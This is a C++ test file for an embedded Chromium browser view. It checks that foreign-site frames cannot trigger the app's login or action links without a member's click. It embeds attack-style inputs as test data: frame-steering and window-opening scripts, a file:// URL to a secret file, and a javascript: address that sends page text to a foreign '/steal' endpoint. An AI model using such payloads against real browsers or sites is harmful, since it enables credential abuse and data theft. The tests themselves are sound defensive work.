// The browser view over the real headless Chromium, with pages of two sites: the community's on
// one loopback address and another site's on a second. Each page tries a way to raise a login or
// action link of the suite without the member clicking it on a community page: a foreign page
// steering a community frame (one that loaded, and one whose host refused it), a foreign frame
// opening a window or moving the community page after a click, and a foreign frame's link the
// member clicks. None may sign the member on or act; the member's click on the community's own
// link still does. Without Chromium the tests are skipped.

#include "client/browser/embedded/CIEBrowser.h"

#include "platform/browser/Browser.h"
#include "platform/user/wm/Presenter.h"
#include "platform/user/wm/WinUserWm.h"
#include "testing/support/LocalHttpPeer.h"
#include "testing/support/TempFolder.h"
#include "testing/support/UiThread.h"
#include "tests/client/browser/view/RecordingBrowserEvents.h"
#include "tests/client/browser/view/RecordingBrowserHost.h"
#include "tests/platform/framework/FrameworkTestSupport.h"

#include <gtest/gtest.h>

#include <sys/stat.h>

#include <algorithm>
#include <cstdlib>
#include <fstream>
#include <functional>
#include <iterator>
#include <optional>
#include <string>
#include <vector>

namespace {

using browsertest::Calls;

// The view, noting each address the control asks it about (whatever the filter chain decides).
class NotingView : public CIEBrowser
{
public:
    using CIEBrowser::CIEBrowser;
    bool OnBeforeNavigate(const std::string& address, bool& cancel, const LinkOrigin& origin) override
    {
        asked.push_back(address);
        return CIEBrowser::OnBeforeNavigate(address, cancel, origin);
    }
    std::vector<std::string> asked;
};

// The control calls its sinks from the pipe's watch, which posts no message: a tick makes the loop
// look again.
bool PumpUntil(const std::function<bool()>& pred, win::DWORD timeoutMs = 20000)
{
    const win::UINT_PTR tick = win::SetTimer(nullptr, 0, 10, win::test::NoTimerProc);
    const bool ok = win::test::PumpUntil(pred, timeoutMs);
    win::KillTimer(nullptr, tick);
    return ok;
}

// A blue block at the top left of a page or frame: what the test clicks.
constexpr const char* kBlock =
    "style='position:absolute;left:0;top:0;width:200px;height:100px;display:block;background:#0000ff'";

// A desktop whose settings tool names another program as the handler of every scheme, as a
// member's desktop may, and notes each question, first on the PATH of the Chromium started while
// it lives. Told that it is not the handler of a link it cannot load, Chromium would ask whether
// to hand the link over, in a prompt nobody sees.
class StandInDesktop
{
public:
    StandInDesktop()
    {
        const std::string tool = folder.path() + "/xdg-settings";
        std::ofstream(tool) << "#!/bin/sh\necho \"$*\" >> '" << questions() << "'\necho no\n";
        ::chmod(tool.c_str(), 0700);
        const char* path = ::getenv("PATH");
        if (path)
            old = path;
        ::setenv("PATH", (folder.path() + ":" + old.value_or("/usr/bin:/bin")).c_str(), 1);
    }
    ~StandInDesktop()
    {
        if (old)
            ::setenv("PATH", old->c_str(), 1);
        else
            ::unsetenv("PATH");
    }
    std::string questions() const { return folder.path() + "/questions"; }
    std::string Asked() const
    {
        std::ifstream file(questions());
        return {std::istreambuf_iterator<char>(file), std::istreambuf_iterator<char>()};
    }

private:
    win::test::TempFolder folder{"zx-desktop"};
    std::optional<std::string> old;
};

const std::string kLogin = "zxs://x/?nickname=Mallory&pswd=stolen";
const std::string kAction = "zxm://x/?actn=6&msg=vote";
const Calls kLoginCalls = {"buddy |Mallory", "member Mallory", "identity", "nickname", "password", "guest",
                           "filter", "replica", "parts", "connect"};

class PageLinkTrustChromiumTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        if (!win::browser::ChromiumAvailable())
            GTEST_SKIP() << "chromium is not installed (scripts/setup installs it)";
        ASSERT_NE(community.Port(), 0);
        ASSERT_NE(foreign.Port(), 0) << "no second loopback address";
        // The community's own pages are plain http here, as the test server's are.
        host.trusted = {"", "127.0.0.1", {community.Url("/home.htm")}, "", ""};
        win::WNDCLASS wc{};
        wc.lpfnWndProc = win::DefWindowProc;
        wc.lpszClassName = "ZxPageLinkTrustFrame";
        win::RegisterClass(&wc);
        frame = win::CreateWindowEx(0, "ZxPageLinkTrustFrame", "frame", win::WS_POPUP | win::WS_VISIBLE, 0, 0, 420,
                                    320, nullptr, nullptr, nullptr, nullptr);
        frameWnd.Attach(frame);
        view = new NotingView(host, servicePages); // deletes itself with its window
        events.view = view;
        view->SetEvents(&events);
        ASSERT_TRUE(view->CWnd::Create(nullptr, "", win::WS_CHILD | win::WS_VISIBLE, {0, 0, 400, 300}, &frameWnd, 1));
        ASSERT_TRUE(view->Create(0, 0, 400, 300, &frameWnd));
    }
    void TearDown() override
    {
        if (frame) {
            frameWnd.Detach();
            win::DestroyWindow(frame);
        }
        win::browser::ShutdownChromium();
    }

    static void Serve(win::test::LocalHttpPeer& peer, const std::string& path, const std::string& html)
    {
        peer.Set(path, {200, "<body style='margin:0'>" + html, true, false, "text/html", "no-store"});
    }

    // Shows the page and waits for the end of this load, also when the view shows the address
    // already.
    bool Load(const std::string& url)
    {
        events.lines.clear();
        view->Navigate(url, 1, 0);
        return PumpUntil([&] {
            return std::find(events.lines.begin(), events.lines.end(), "complete 0") != events.lines.end() &&
                   view->control().GetLocationURL() == url;
        });
    }

    bool Asked(const std::string& address)
    {
        return PumpUntil([&] {
            return std::any_of(view->asked.begin(), view->asked.end(), [&](const std::string& a) {
                return a.rfind(address.substr(0, address.find('?')), 0) == 0;
            });
        });
    }

    // Clicks the blue block once the view shows it (a click before Chromium can route it is lost,
    // so it is repeated until the page reports what it started).
    void ClickTheBlockUntil(const std::function<bool()>& done)
    {
        const win::HWND control = view->control().GetControlWindow();
        ASSERT_TRUE(PumpUntil([&] {
            win::HDC dc = win::GetDC(control);
            const win::COLORREF c = win::GetPixel(dc, 50, 50);
            win::ReleaseDC(control, dc);
            return c == win::RGB(0, 0, 255);
        }));
        win::POINT at{50, 50};
        win::ClientToScreen(control, &at);
        for (int attempt = 0; attempt < 4; ++attempt) {
            win::wm::InjectMouseMove(at);
            win::wm::InjectMouseButton(win::wm::MouseButton::Left, true, at);
            win::wm::InjectMouseButton(win::wm::MouseButton::Left, false, at);
            if (PumpUntil(done, 5000))
                return;
        }
        FAIL() << "the click started nothing";
    }

    win::fwtest::ResourceScope resources{win::fwtest::CompileModule(
        "include \"" ZX_SOURCE_DIR "/resources/InstantMessages.zxr\"\ninclude \"" ZX_SOURCE_DIR
        "/resources/PlaceLinks.zxr\"\n")};
    StandInDesktop desktop; // before Chromium starts
    win::test::LocalHttpPeer community{"127.0.0.1"};
    win::test::LocalHttpPeer foreign{"127.0.0.2"};
    browsertest::RecordingBrowserHost host;
    browsertest::RecordingServicePages servicePages;
    browsertest::RecordingBrowserEvents events;
    win::HWND frame = nullptr;
    win::CWnd frameWnd;
    NotingView* view = nullptr;
};

// A foreign page steers a frame of the community to a login link, with no click: once with a
// frame that loaded the community's page, once with one whose address the community refused
// (nothing listens there), so that the frame shows an error page under the community's address.
TEST_F(PageLinkTrustChromiumTest, AForeignPageSteeringACommunityFrameSignsNobodyOn)
{
    Serve(community, "/child.htm", "<p>community frame");
    const std::string refused =
        "http://127.0.0.1:" + std::to_string(win::test::LocalHttpPeer::ClosedPort()) + "/child.htm";
    for (const std::string& child : {community.Url("/child.htm"), refused}) {
        SCOPED_TRACE(child);
        Serve(foreign, "/steer.htm",
              "<iframe src='" + child + "'></iframe><script>onload = () => { frames[0].location = '" + kLogin +
                  "' }</script>");
        host.calls.clear();
        view->asked.clear();
        ASSERT_TRUE(Load(foreign.Url("/steer.htm")));
        ASSERT_TRUE(Asked(kLogin));
        EXPECT_EQ(host.calls, Calls{}) << "signed on as the link's account";
    }
}

// A foreign frame in the community's page opens a window on an action link, with no click.
TEST_F(PageLinkTrustChromiumTest, AForeignFrameOpeningAWindowActsForNobody)
{
    Serve(foreign, "/ad.htm", "<script>window.open('" + kAction + "')</script>");
    Serve(community, "/page.htm", "<iframe src='" + foreign.Url("/ad.htm") + "'></iframe>");
    ASSERT_TRUE(Load(community.Url("/page.htm")));
    ASSERT_TRUE(Asked(kAction));
    EXPECT_EQ(host.calls, Calls{}) << "the action link spoke for the member";
}

// The member clicks into a foreign frame of the community's page: the frame moves the community
// page to a login link, or the member clicks a login link the frame shows. Neither is the
// community's link.
TEST_F(PageLinkTrustChromiumTest, AClickInAForeignFrameIsNotTheCommunitysLink)
{
    const std::string ways[] = {
        "<div " + std::string(kBlock) + " onclick=\"top.location = '" + kLogin + "'\"></div>",
        "<a target='_top' href='" + kLogin + "' " + kBlock + "></a>",
    };
    for (const std::string& way : ways) {
        SCOPED_TRACE(way);
        Serve(foreign, "/ad.htm", way);
        Serve(community, "/page.htm",
              "<iframe src='" + foreign.Url("/ad.htm") +
                  "' style='position:absolute;left:0;top:0;width:300px;height:200px;border:0'></iframe>");
        host.calls.clear();
        view->asked.clear();
        ASSERT_TRUE(Load(community.Url("/page.htm")));
        ClickTheBlockUntil([&] { return !view->asked.empty() && view->asked.back().rfind("zxs:", 0) == 0; });
        EXPECT_EQ(host.calls, Calls{}) << "signed on as the link's account";
    }
}

// A foreign frame moves the community's page to a login link after the member's click there. No
// prompt to hand the link to the desktop comes to hold the page: the member's click on the
// community's own link, on the page shown again, still signs on.
TEST_F(PageLinkTrustChromiumTest, AForeignFrameMovingThePageLeavesThePageToTheMember)
{
    Serve(foreign, "/ad.htm", "<div " + std::string(kBlock) + " onclick=\"top.location = '" + kLogin + "'\"></div>");
    Serve(community, "/page.htm",
          "<iframe src='" + foreign.Url("/ad.htm") +
              "' style='position:absolute;left:0;top:0;width:300px;height:200px;border:0'></iframe>");
    ASSERT_TRUE(Load(community.Url("/page.htm")));
    ClickTheBlockUntil([&] { return !view->asked.empty() && view->asked.back().rfind("zxs:", 0) == 0; });
    EXPECT_EQ(host.calls, Calls{}) << "signed on as the link's account";

    Serve(community, "/page.htm", "<a href='" + kLogin + "' " + kBlock + "></a>");
    ASSERT_TRUE(Load(community.Url("/page.htm")));
    ClickTheBlockUntil([&] { return !host.calls.empty(); });
    EXPECT_EQ(host.calls, kLoginCalls);
    EXPECT_EQ(desktop.Asked(), "") << "Chromium asked the desktop about the suite's link";
}

// What the community's page offers and the member clicks still signs on.
TEST_F(PageLinkTrustChromiumTest, TheCommunitysOwnLinkClickedSignsOn)
{
    Serve(community, "/page.htm", "<a href='" + kLogin + "' " + kBlock + "></a>");
    ASSERT_TRUE(Load(community.Url("/page.htm")));
    ClickTheBlockUntil([&] { return !host.calls.empty(); });
    EXPECT_EQ(host.calls, kLoginCalls);
}

// A server's address for the directory window names a local file, and then a script address that
// sends the page's text to another host (what the view appends to an event-management address
// turned into a comment): the view shows no file outside the program's own pages and runs no
// script address.
TEST_F(PageLinkTrustChromiumTest, AServersAddressNeitherShowsALocalFileNorRunsAScript)
{
    const win::test::TempHome home{"zx-trust-home"};
    const win::test::TempFolder outside{"zx-trust-secret"};
    std::ofstream(outside.path() + "/secret.txt") << "the member's secret";
    const std::string file = "file://" + outside.path() + "/secret.txt";
    foreign.Set("/steal", {200, "", true, false, "text/plain", "no-store"});
    Serve(community, "/after.htm", "<title>after</title>");

    view->asked.clear();
    view->Navigate(file, 1, 0);
    if (!view->asked.empty()) { // the control took the address: it shows the file before the next one
        ASSERT_TRUE(PumpUntil([&] { return view->control().GetLocationURL() == file; }));
    }
    view->Navigate("javascript:(() => { const r = new XMLHttpRequest(); r.open('GET', '" + foreign.Url("/steal") +
                       "?' + encodeURIComponent(document.body.innerText), false); r.send(); })()//" +
                       "?version=2.11b150&nickname=Runner",
                   1, 0);
    ASSERT_TRUE(Load(community.Url("/after.htm")));
    for (const auto& request : foreign.Requests())
        EXPECT_EQ(request.target.rfind("/steal", 0), std::string::npos) << "sent out: " << request.target;
    EXPECT_EQ(std::count(view->GetHistory().begin(), view->GetHistory().end(), file), 0) << "the file was shown";
}

} // namespace
